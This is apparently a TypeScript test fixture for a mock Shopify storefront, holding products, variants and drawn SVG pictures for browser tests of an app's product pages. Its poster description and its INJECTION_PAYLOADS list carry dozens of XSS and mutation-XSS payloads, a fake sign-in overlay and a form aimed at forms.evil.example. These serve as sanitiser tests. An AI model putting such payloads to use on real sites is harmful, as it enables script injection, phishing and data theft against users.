/**
 * The products of the local storefront: what the shop configuration (`--mode shop`), the
 * Playwright journeys and the browser tests of the product pages see. Each product is the JSON
 * the Storefront API returns for the product queries, with pictures on the server's own
 * `/cdn/` path.
 */

import { imageJson, productJson, type JsonObject, type VariantFields } from './productJson.ts';
import type { Catalogue, StorefrontHandlerOptions } from './storefrontServer';

/** A picture the server draws: an SVG of this size and colour with a label. */
export interface FixturePicture {
  /**
   * Serves both as the lookup key and as the file name in the `/cdn/<name>.svg` path. The server
   * matches that path with `[\w-]+`, so a name may hold only letters, digits, underscores and
   * hyphens; one with a dot or a space would never be found. Names must also differ, because
   * lookups take the first match.
   */
  readonly name: string;
  /**
   * Used twice, in the image JSON and in the drawn SVG, so the size a page is told and the size it
   * receives agree.
   */
  readonly width: number;
  /**
   * Together with the width this sets the scale of the drawing: `pictureSvg` derives its
   * measurements from the shorter side.
   */
  readonly height: number;
  /**
   * Written as it stands into a `fill` attribute, so it must be a valid SVG colour without double
   * quotes.
   */
  readonly colour: string;
  /**
   * Written unescaped into the SVG's text element: a `&` or `<` here would make the picture
   * malformed XML, which browsers refuse to draw.
   */
  readonly label: string;
}

/**
 * Read in two places: `image()` takes the sizes for the product JSON from here, and
 * `FIXTURE_SHOP.picture` draws from the same entries. Renaming an entry therefore means changing
 * its uses in `catalogue()` too, and `hostileDescription` names 'poster-black' and 'poster-detail'
 * directly through `pictureUrl`, where no lookup would reveal a stale name. The shapes differ on
 * purpose of layout: portrait 1200 × 1600, landscape 1600 × 900 and squares.
 */
export const PICTURES: readonly FixturePicture[] = [
  { name: 'poster-black', width: 1200, height: 1600, colour: '#263238', label: 'Black poster' },
  { name: 'poster-white', width: 1200, height: 1600, colour: '#eceff1', label: 'White poster' },
  { name: 'poster-sand', width: 1200, height: 1600, colour: '#d7b98e', label: 'Sand poster' },
  { name: 'poster-wall', width: 1600, height: 900, colour: '#5d8aa8', label: 'On the wall' },
  { name: 'poster-detail', width: 1000, height: 1000, colour: '#8d6e63', label: 'Detail' },
  { name: 'mug', width: 1000, height: 1000, colour: '#ff8a65', label: 'Fox mug' },
  { name: 'sticker-back', width: 800, height: 800, colour: '#9575cd', label: 'Sticker back' },
  { name: 'wolf', width: 1600, height: 1000, colour: '#455a64', label: 'Wolf print' },
];

/** Ids of the fixture products. */
export const PRODUCT = {
  poster: 'gid://shopify/Product/7480237326580',
  mug: 'gid://shopify/Product/7480237326581',
  tote: 'gid://shopify/Product/7480237326582',
  sticker: 'gid://shopify/Product/7480237326583',
  wolf: 'gid://shopify/Product/7480237326584',
  /** Its description is a catalogue of script-injection payloads (`INJECTION_PAYLOADS`). */
  payloads: 'gid://shopify/Product/7480237326585',
} as const;

/** Hosts that the hostile description names: nothing may ever be requested from them. */
export const HOSTILE_HOST_PATTERN = /evil\.example/;

/** The address of a picture on the server whose public address is `base`. */
export const pictureUrl = (base: string, name: string) => `${base}/cdn/${name}.svg`;

/**
 * Builds the JSON of one picture for a gallery or a variant. The name doubles as the image id, so
 * 'poster-black' is passed with the same id and address in the poster's gallery and on its two
 * black variants. Leaving out `altText` passes null, which is how the gallery gets pictures
 * without alternative text, such as 'poster-wall'.
 */
function image(base: string, name: string, altText: string | null = null): JsonObject {
  // A name that is not in `PICTURES` is accepted here: the size falls back to 1000 × 1000 and the
  // address is built all the same. The sticker relies on this for a picture that is announced in
  // the JSON but answers 404 when fetched. The cost is that a mistyped name also passes silently
  // and only shows up as a broken picture.
  const picture = PICTURES.find((p) => p.name === name);
  return imageJson({
    id: name,
    url: pictureUrl(base, name),
    width: picture?.width ?? 1000,
    height: picture?.height ?? 1000,
    altText,
  });
}

/** A variant of a fixture product: what sets it apart from the others. */
type ShopVariant = Omit<VariantFields, 'productId' | 'sku' | 'weight'>;

/**
 * The short form in which `catalogue()` writes a product. `product()` turns the collections,
 * options and variants into their fuller form and hands the remaining fields to `productJson` as
 * they are.
 */
interface ShopProduct {
  readonly id: string;
  readonly title: string;
  /**
   * Becomes the last segment of `onlineStoreUrl` without any encoding, so it has to be written
   * ready for a URL path.
   */
  readonly handle: string;
  /**
   * Titles only; the ids come from the position in this list. The poster's 'Posters' and 'Gifts'
   * become Collection/1 and Collection/2, while the tote's 'Bags' is Collection/1 as well, so a
   * collection id tells collections apart only within one product.
   */
  readonly collections: readonly string[];
  /**
   * Passed on without escaping or filtering, which the poster and the payload product depend on:
   * their markup has to reach the app exactly as written.
   */
  readonly descriptionHtml: string;
  /**
   * Finished image JSON from `image()`, in gallery order. It may be empty, as it is for the tote.
   */
  readonly images: readonly JsonObject[];
  /**
   * The choices with all their values. They need not match the variants one to one: a combination
   * without a variant is allowed. A product without real choices has the single option 'Title'
   * with the value 'Default Title', the convention Shopify uses.
   */
  readonly options: readonly { readonly name: string; readonly values: readonly string[] }[];
  /**
   * Only what differs between variants; `product()` adds the product id, the SKU and the weight,
   * which the type leaves out so that they cannot be set here.
   */
  readonly variants: readonly ShopVariant[];
}

/** A product of the shop: what the catalogue gives, and what all its products share. */
function product(shopProduct: ShopProduct): JsonObject {
  // The digits at the end of the id, used to keep option ids apart between products. For the
  // poster this is 7480237326580, and appending the index gives its options the numbers
  // 74802373265800 (Color) and 74802373265801 (Size).
  const number = shopProduct.id.split('/').pop();
  // The spread has to come first: the `collections`, `options` and `variants` below it replace the
  // short forms it copies in, and moving it to the end would put the short forms back. Each
  // variant's SKU comes from its id, so '4101' becomes 'WP-4101', and variant ids must be unique
  // across the shop for the SKUs to be unique. The dates, product type and vendor are fixed, which
  // keeps the answers the same from run to run.
  return productJson({
    ...shopProduct,
    collections: shopProduct.collections.map((title, i) => ({
      id: `gid://shopify/Collection/${i + 1}`,
      title,
    })),
    options: shopProduct.options.map((o, i) => ({
      id: `gid://shopify/ProductOption/${number}${i}`,
      ...o,
    })),
    variants: shopProduct.variants.map((v) => ({
      ...v,
      productId: shopProduct.id,
      sku: `WP-${v.id}`,
      weight: 0.3,
    })),
    createdAt: '2023-11-14T09:00:00Z',
    publishedAt: '2023-11-15T09:00:00Z',
    productType: 'Print',
    vendor: 'Wild Paws',
    onlineStoreUrl: `https://shop.wildpaws.example/products/${shopProduct.handle}`,
  });
}

/** One of the app's own classes: a dimmed backdrop over the whole page that takes its taps. */
export const APP_BACKDROP_CLASS = 'viewer-dialog-backdrop';
/** The text of the fake prompt the poster's description draws on that backdrop. */
export const FAKE_PROMPT = 'Session expired — SIGN IN';
/** The header cells of the poster's size chart, far wider together than a phone. */
export const WIDE_TABLE_CELLS = [
  'Size',
  'Width (mm)',
  'Height (mm)',
  'Paper weight (g/m²)',
  'Frame',
  'Shipping tube',
  'Price (EUR)',
  'LastColumnOfTheSizeChart',
];
/** A preformatted line wider than a phone. */
export const WIDE_PRE_LINE =
  'A3 297x420 | A2 420x594 | A1 594x841 | A0 841x1189 | printed to order | END-OF-LINE';

/**
 * The poster's description: ordinary markup and links, a picture from the shop's own image
 * host, and snippets that try to run script or to fetch from hosts they name.
 */
export function hostileDescription(base: string): string {
  return [
    '<h1>Paw Print Poster</h1>',
    '<h2>Printed on heavy matte paper</h2>',
    '<p>Prints of <strong>real paws</strong> from the <em>Wild Paws</em> shelter.</p>',
    '<h3>Sizes</h3><ul><li>A3: 297 × 420 mm</li><li>A2: 420 × 594 mm</li></ul>',
    '<h4>Care</h4><p>Keep out of direct sunlight.</p>',
    '<h5>Shipping</h5><p>Rolled in a tube.</p>',
    `<p><img src="${pictureUrl(base, 'poster-detail')}" alt="Close-up of the print"></p>`,
    // Wider than any phone: each scrolls sideways on its own.
    `<table><tr>${WIDE_TABLE_CELLS.map((c) => `<th>${c}</th>`).join('')}</tr></table>`,
    `<pre>${WIDE_PRE_LINE}</pre>`,
    // The shop's own picture host, with other pictures offered from a hostile one.
    `<p><img src="${pictureUrl(base, 'poster-black')}" srcset="https://tracker.evil.example/srcset-allowed.png 2x" alt="The black poster"></p>`,
    // The app's own classes and ids: a backdrop over the whole page with a fake sign-in prompt.
    `<div class="${APP_BACKDROP_CLASS}" id="root"><div class="viewer-dialog app-dialog"><p>${FAKE_PROMPT}</p><a href="https://signin.evil.example/login">SIGN IN</a></div></div>`,
    '<p><a href="https://wildpaws.example/care-guide">Read the care guide</a></p>',
    '<p><a href="http://insecure.evil.example/offer">An insecure offer</a></p>',
    '<p><a href="javascript:window.__pwned=\'link\'">A script link</a></p>',
    '<script>window.__pwned = "script"</script>',
    '<img src="https://tracker.evil.example/pixel.gif" onerror="window.__pwned=\'onerror\'">',
    '<img src="x" onerror="window.__pwned=\'relative\'" alt="broken">',
    '<img srcset="https://tracker.evil.example/srcset.png 2x" alt="srcset">',
    '<svg onload="window.__pwned=\'svg\'"><image href="https://tracker.evil.example/svg.png"/></svg>',
    '<iframe src="https://frames.evil.example/frame"></iframe>',
    '<object data="https://frames.evil.example/object"></object>',
    '<embed src="https://frames.evil.example/embed">',
    '<div style="background:url(https://tracker.evil.example/style.png)">Styled text</div>',
    '<table background="https://tracker.evil.example/table.png"><tr><td>Table cell</td></tr></table>',
    '<style>@import url("https://tracker.evil.example/sheet.css");</style>',
    '<link rel="stylesheet" href="https://tracker.evil.example/link.css">',
    '<video poster="https://tracker.evil.example/poster.png"><source src="https://tracker.evil.example/v.mp4"></video>',
    '<form action="https://forms.evil.example/steal"><input name="q"><button>Send</button></form>',
    '<meta http-equiv="refresh" content="0;url=https://redirect.evil.example/">',
    '<base href="https://redirect.evil.example/">',
    '<p onclick="window.__pwned=\'click\'">Tap this paragraph</p>',
  ].join('\n');
}

/** The one https link among the payloads: the only address a tap may open. */
export const PAYLOAD_SAFE_LINK = 'https://wildpaws.example/payloads-ok';

/**
 * Script-injection payloads for product descriptions. Each would set `window.__pwned` (to its
 * name) if any of it ran, or make the page fetch from a host under evil.example, or both.
 */
export const INJECTION_PAYLOADS: readonly { readonly name: string; readonly html: string }[] = [
  // script tags
  { name: 'script', html: '<script>window.__pwned="script"</script>' },
  { name: 'script-src', html: '<script src="https://scripts.evil.example/x.js"></script>' },
  { name: 'nested-script', html: '<scr<script>ipt>window.__pwned="nested"</scr</script>ipt>' },
  {
    name: 'template-script',
    html: '<template><script>window.__pwned="template"</script></template>',
  },
  // event-handler attributes
  { name: 'img-onerror', html: '<img src=x onerror=window.__pwned="img-onerror">' },
  { name: 'body-onload', html: '<body onload="window.__pwned=\'body\'"><p>Body text</p></body>' },
  {
    name: 'details-ontoggle',
    html: '<details open ontoggle="window.__pwned=\'details\'"><summary>Details</summary>More</details>',
  },
  {
    name: 'autofocus-onfocus',
    html: '<div tabindex="0" autofocus onfocus="window.__pwned=\'focus\'">Focusable text</div>',
  },
  {
    name: 'onmouseover',
    html: '<p onmouseover="window.__pwned=\'hover\'" onclick="window.__pwned=\'click\'">Hover or tap this text</p>',
  },
  {
    name: 'marquee-onstart',
    html: '<marquee onstart="window.__pwned=\'marquee\'">Moving</marquee>',
  },
  { name: 'audio-onerror', html: '<audio src="x" onerror="window.__pwned=\'audio\'"></audio>' },
  // javascript: and other links
  {
    name: 'javascript-link',
    html: '<a href="javascript:window.__pwned=\'link\'">A script link</a>',
  },
  {
    name: 'mixed-case-link',
    html: '<a href="JaVaScRiPt:window.__pwned=\'case\'">A mixed-case script link</a>',
  },
  {
    name: 'entity-link',
    html: '<a href="&#106;avascript:window.__pwned=\'entity\'">An encoded script link</a>',
  },
  {
    name: 'tab-link',
    html: '<a href="java\tscript:window.__pwned=\'tab\'">A split script link</a>',
  },
  {
    name: 'data-link',
    html: '<a href="data:text/html,<script>window.__pwned=\'data\'</script>">A data link</a>',
  },
  { name: 'http-link', html: '<a href="http://links.evil.example/plain">A plain http link</a>' },
  {
    name: 'relative-link',
    html: '<a href="//links.evil.example/relative">A protocol-relative link</a>',
  },
  {
    name: 'ping-link',
    html: `<a href="${PAYLOAD_SAFE_LINK}" ping="https://pings.evil.example/p">The safe link</a>`,
  },
  {
    name: 'form-action',
    html: '<form action="javascript:window.__pwned=\'form\'"><button formaction="https://forms.evil.example/">Send</button></form>',
  },
  {
    name: 'meta-refresh',
    html: '<meta http-equiv="refresh" content="0;url=javascript:window.__pwned=\'meta\'">',
  },
  {
    name: 'object-js',
    html: '<object data="javascript:window.__pwned=\'object\'"></object><embed src="https://frames.evil.example/e">',
  },
  // SVG tricks
  { name: 'svg-script', html: '<svg><script>window.__pwned="svg-script"</script></svg>' },
  {
    name: 'svg-animate',
    html: '<svg><animate onbegin="window.__pwned=\'animate\'" attributeName="x" dur="1s"/></svg>',
  },
  {
    name: 'svg-set',
    html: '<svg><rect width="50" height="20"><set attributeName="onmouseover" to="window.__pwned=\'set\'"/></rect></svg>',
  },
  {
    name: 'svg-link',
    html: '<svg><a xlink:href="javascript:window.__pwned=\'svg-link\'"><text x="10" y="20">An SVG link</text></a></svg>',
  },
  { name: 'svg-use', html: '<svg><use href="https://sprites.evil.example/s.svg#icon"/></svg>' },
  {
    name: 'svg-foreign',
    html: '<svg><foreignObject><img src="x" onerror="window.__pwned=\'foreign\'"></foreignObject></svg>',
  },
  { name: 'svg-image', html: '<svg><image href="https://images.evil.example/svg.png"/></svg>' },
  // MathML tricks and mutation XSS
  {
    name: 'mathml-mxss',
    html: '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=\'mxss\'">',
  },
  {
    name: 'mathml-href',
    html: '<math href="javascript:window.__pwned=\'math\'"><mi>A math link</mi></math>',
  },
  {
    name: 'mathml-maction',
    html: '<math><maction actiontype="statusline" xlink:href="javascript:window.__pwned=\'maction\'"><mtext>Action</mtext></maction></math>',
  },
  {
    name: 'form-math-mxss',
    html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror="window.__pwned=\'form-math\'">',
  },
  {
    name: 'noscript-mxss',
    html: '<noscript><p title="</noscript><img src=x onerror=window.__pwned=\'noscript\'>">',
  },
  // srcdoc
  {
    name: 'iframe-srcdoc',
    html: '<iframe srcdoc="<script>parent.__pwned=\'srcdoc\'</script>"></iframe>',
  },
  {
    name: 'iframe-srcdoc-encoded',
    html: '<iframe srcdoc="&lt;img src=https://frames.evil.example/srcdoc.png onerror=parent.__pwned=\'srcdoc2\'&gt;"></iframe>',
  },
  // CSS with url()
  {
    name: 'style-attribute',
    html: '<p style="background-image: url(\'https://styles.evil.example/bg.png\')">Styled paragraph</p>',
  },
  {
    name: 'style-variable',
    html: '<span style="--x: url(https://styles.evil.example/var.png); background: var(--x)">Variable</span>',
  },
  {
    name: 'style-sheet',
    html: '<style>p { background: url(https://styles.evil.example/sheet.png) }</style>',
  },
  {
    name: 'font-face',
    html: '<style>@font-face { font-family: x; src: url(https://fonts.evil.example/f.woff) }</style>',
  },
  {
    name: 'svg-style',
    html: '<svg><rect width="10" height="10" style="fill: url(https://styles.evil.example/fill.svg#p)"/></svg>',
  },
  {
    name: 'link-preload',
    html: '<link rel="preload" as="image" href="https://styles.evil.example/preload.png">',
  },
  {
    name: 'foreign-image',
    html: '<img src="https://images.evil.example/direct.png" alt="foreign">',
  },
  // clobbering the marker through a named element
  {
    name: 'clobber-id',
    html: '<a id="__pwned" href="#">Clobbering anchor</a><img name="__pwned" alt="">',
  },
];

/**
 * A function and not a constant because every picture address contains `base`, which the server
 * may know only from the request's Host header. The server calls it anew for each product query
 * that it answers from the catalogue, so the result must depend on `base` alone, and a change made
 * to a returned product is gone at the next query; tests that need a different product post it to
 * `/__control/product` instead. `base` must not end in a slash, since `/cdn/` is appended to it.
 */
export function catalogue(base: string): Catalogue {
  // The product with real choices, whose variants cover the edge cases. Three colours and two
  // sizes make six combinations but only five variants exist: Sand / A2 is missing. The quantities
  // run through 5, 2, 0 (none left), null (no figure given) and 1. Black / A3 has a higher
  // compare-at price, 25.00 against 19.99, while Sand / A3 has an equal one, 20 against 20, which
  // is no reduction. White / A2 has no picture of its own. Changing one of these values removes a
  // case that tests may rely on.
  const poster = product({
    id: PRODUCT.poster,
    title: 'Paw Print Poster',
    handle: 'paw-print-poster',
    collections: ['Posters', 'Gifts'],
    descriptionHtml: hostileDescription(base),
    images: [
      image(base, 'poster-black', 'Black poster'),
      image(base, 'poster-white', 'White poster'),
      image(base, 'poster-sand', 'Sand poster'),
      image(base, 'poster-wall'),
    ],
    options: [
      { name: 'Color', values: ['Black', 'White', 'Sand'] },
      { name: 'Size', values: ['A3', 'A2'] },
    ],
    variants: [
      {
        id: '4101',
        title: 'Black / A3',
        options: [
          ['Color', 'Black'],
          ['Size', 'A3'],
        ],
        price: '19.99',
        compareAt: '25.00',
        currency: 'EUR',
        quantity: 5,
        image: image(base, 'poster-black', 'Black poster'),
      },
      {
        id: '4102',
        title: 'Black / A2',
        options: [
          ['Color', 'Black'],
          ['Size', 'A2'],
        ],
        price: '29.99',
        currency: 'EUR',
        quantity: 2,
        image: image(base, 'poster-black', 'Black poster'),
      },
      {
        id: '4103',
        title: 'White / A3',
        options: [
          ['Color', 'White'],
          ['Size', 'A3'],
        ],
        price: '19.99',
        currency: 'EUR',
        quantity: 0,
        image: image(base, 'poster-white', 'White poster'),
      },
      {
        id: '4104',
        title: 'White / A2',
        options: [
          ['Color', 'White'],
          ['Size', 'A2'],
        ],
        price: '29.99',
        currency: 'EUR',
        quantity: null,
        image: null,
      },
      {
        id: '4105',
        title: 'Sand / A3',
        options: [
          ['Color', 'Sand'],
          ['Size', 'A3'],
        ],
        price: '20',
        compareAt: '20',
        currency: 'EUR',
        quantity: 1,
        image: image(base, 'poster-sand', 'Sand poster'),
      },
    ],
  });
  // The smallest ordinary product: one picture, one default variant and no collections. Its price
  // '12.5' has a single decimal, so a page has to format it and cannot show the string as it is,
  // and the equal compare-at price again means no reduction.
  const mug = product({
    id: PRODUCT.mug,
    title: 'Sleeping Fox Mug',
    handle: 'sleeping-fox-mug',
    collections: [],
    descriptionHtml: '<p>A stoneware mug with a sleeping fox.</p>',
    images: [image(base, 'mug', 'Fox mug')],
    options: [{ name: 'Title', values: ['Default Title'] }],
    variants: [
      {
        id: '4201',
        title: 'Default Title',
        options: [['Title', 'Default Title']],
        price: '12.5',
        compareAt: '12.5',
        currency: 'USD',
        quantity: 3,
        image: null,
      },
    ],
  });
  // Covers an empty gallery and a title that runs over several lines on a phone. The first half of
  // the title ends in a space, without which the joined text would read 'Pocketand'. The
  // compare-at price 18 is above the price 15, so this one is a real reduction, in GBP.
  const tote = product({
    id: PRODUCT.tote,
    title:
      'Night Owl Tote Bag in Organic Cotton with an Extra Long Strap, a Zipped Inner Pocket ' +
      'and a Print of an Owl Flying over a Moonlit Forest Clearing at Midnight',
    handle: 'night-owl-tote',
    collections: ['Bags'],
    descriptionHtml: '<p>Organic cotton.</p>',
    images: [],
    options: [{ name: 'Title', values: ['Default Title'] }],
    variants: [
      {
        id: '4301',
        title: 'Default Title',
        options: [['Title', 'Default Title']],
        price: '15',
        compareAt: '18',
        currency: 'GBP',
        quantity: 10,
        image: null,
      },
    ],
  });
  // Sold out as a whole, since its only variant has quantity 0. 'sticker-front-missing' has no
  // entry in `PICTURES`, so the JSON announces it as 1000 × 1000 and the request for it gets a
  // 404, while 'sticker-back' loads at 800 × 800. That order matters: the failing picture is the
  // one a gallery meets first.
  const sticker = product({
    id: PRODUCT.sticker,
    title: 'Lucky Cat Sticker',
    handle: 'lucky-cat-sticker',
    collections: ['Stickers'],
    descriptionHtml: '<p>Waterproof vinyl.</p>',
    // The first picture is missing on the image host.
    images: [image(base, 'sticker-front-missing'), image(base, 'sticker-back')],
    options: [{ name: 'Title', values: ['Default Title'] }],
    variants: [
      {
        id: '4401',
        title: 'Default Title',
        options: [['Title', 'Default Title']],
        price: '3.5',
        currency: 'EUR',
        quantity: 0,
        image: null,
      },
    ],
  });
  // A product in stock without special cases, apart from a whole-number price in CHF and a
  // landscape picture as the only one. It leaves out `compareAt`, unlike the mug, which gives one
  // equal to its price.
  const wolf = product({
    id: PRODUCT.wolf,
    title: 'Howling Wolf Print',
    handle: 'howling-wolf-print',
    collections: ['Posters'],
    descriptionHtml: '<p>Framed.</p>',
    images: [image(base, 'wolf', 'Wolf print')],
    options: [{ name: 'Title', values: ['Default Title'] }],
    variants: [
      {
        id: '4501',
        title: 'Default Title',
        options: [['Title', 'Default Title']],
        price: '49',
        currency: 'CHF',
        quantity: 4,
        image: null,
      },
    ],
  });
  // Puts all the payloads into one description, so opening this single page exercises the whole
  // list, and an entry added to `INJECTION_PAYLOADS` is included without a change here. The `div`
  // around each one does not isolate it: some, such as 'mathml-mxss', leave elements open, so a
  // parser may read the entries after them differently, and reordering the list can change the
  // resulting page. To examine one payload by itself, post a product that holds only that one.
  const payloads = product({
    id: PRODUCT.payloads,
    title: 'Injection Test Print',
    handle: 'injection-test-print',
    collections: [],
    descriptionHtml: [
      '<h2>Injection test print</h2>',
      ...INJECTION_PAYLOADS.map((p) => `<div>${p.html}</div>`),
    ].join('\n'),
    images: [image(base, 'wolf', 'Wolf print')],
    options: [{ name: 'Title', values: ['Default Title'] }],
    variants: [
      {
        id: '4601',
        title: 'Default Title',
        options: [['Title', 'Default Title']],
        price: '5',
        currency: 'EUR',
        quantity: 1,
        image: null,
      },
    ],
  });
  // The map is keyed by the id inside the JSON, so queries find a product under the same id that
  // it reports; the cast is needed because a JSON member's type is wider than string. Recommended
  // ids are looked up in `products`, and one that is not there would come back as a null entry.
  // The lists cover four products, one, none and an error: 'fail' makes the sticker's
  // recommendations query answer with `errors` while the product itself still loads. The payload
  // product has no entry, which the server treats as an empty list.
  return {
    products: new Map(
      [poster, mug, tote, sticker, wolf, payloads].map((p) => [p.id as string, p] as const),
    ),
    recommendations: new Map<string, readonly string[] | 'fail'>([
      [PRODUCT.poster, [PRODUCT.mug, PRODUCT.tote, PRODUCT.sticker, PRODUCT.wolf]],
      [PRODUCT.mug, [PRODUCT.poster]],
      [PRODUCT.tote, []],
      [PRODUCT.sticker, 'fail'],
      [PRODUCT.wolf, [PRODUCT.poster, PRODUCT.mug]],
    ]),
  };
}

/** The SVG of a fixture picture. */
export function pictureSvg(picture: FixturePicture): string {
  // The view box below equals the picture's size, so the coordinates are in the picture's own
  // pixels and nothing is scaled.
  const { width: w, height: h, colour, label } = picture;
  // A sixth of the shorter side is the unit for the whole drawing. The outer circles reach about
  // 1.96 × r from the centre and the shorter side leaves 3 × r, so the paw fits whatever the
  // proportions.
  const r = Math.min(w, h) / 6;
  // Draws a large circle with four small ones around it, then the label. For 1200 × 1600, r is
  // 200: the large circle sits at (600, 800), the upper two at x 400 and 800 with y 540 and a
  // radius of about 77, and the outer two at x 280 and 920 with y 760 and a radius of about 71.
  // The label's baseline is at y 1500 in size 100. The label makes each picture recognisable in a
  // screenshot.
  return (
    `<svg xmlns="http://www.w3.org/2000/svg" width="${w}" height="${h}" viewBox="0 0 ${w} ${h}">` +
    `<rect width="${w}" height="${h}" fill="${colour}"/>` +
    `<g fill="rgba(255,255,255,0.75)">` +
    `<circle cx="${w / 2}" cy="${h / 2}" r="${r}"/>` +
    `<circle cx="${w / 2 - r}" cy="${h / 2 - 1.3 * r}" r="${r / 2.6}"/>` +
    `<circle cx="${w / 2 + r}" cy="${h / 2 - 1.3 * r}" r="${r / 2.6}"/>` +
    `<circle cx="${w / 2 - 1.6 * r}" cy="${h / 2 - 0.2 * r}" r="${r / 2.8}"/>` +
    `<circle cx="${w / 2 + 1.6 * r}" cy="${h / 2 - 0.2 * r}" r="${r / 2.8}"/></g>` +
    `<text x="50%" y="${h - r / 2}" font-family="sans-serif" font-size="${r / 2}" ` +
    `text-anchor="middle" fill="#fff" stroke="#000" stroke-width="2">${label}</text></svg>`
  );
}

/** The fixture catalogue and pictures, as the storefront server takes them. */
export const FIXTURE_SHOP: Pick<StorefrontHandlerOptions, 'catalogue' | 'picture'> = {
  catalogue,
  // Receives the bare name, already taken out of `/cdn/<name>.svg` by the server, and draws the
  // picture again on each request. Browsers may keep the result for an hour because of the
  // server's cache header, so an edited picture can appear unchanged until the cache is bypassed.
  picture: (name) => {
    // The match is exact, including upper and lower case.
    const found = PICTURES.find((p) => p.name === name);
    // An unknown name must give undefined and not an empty string: the server compares with
    // undefined to choose the 404, and would send an empty string as a picture with status 200.
    return found ? pictureSvg(found) : undefined;
  },
};
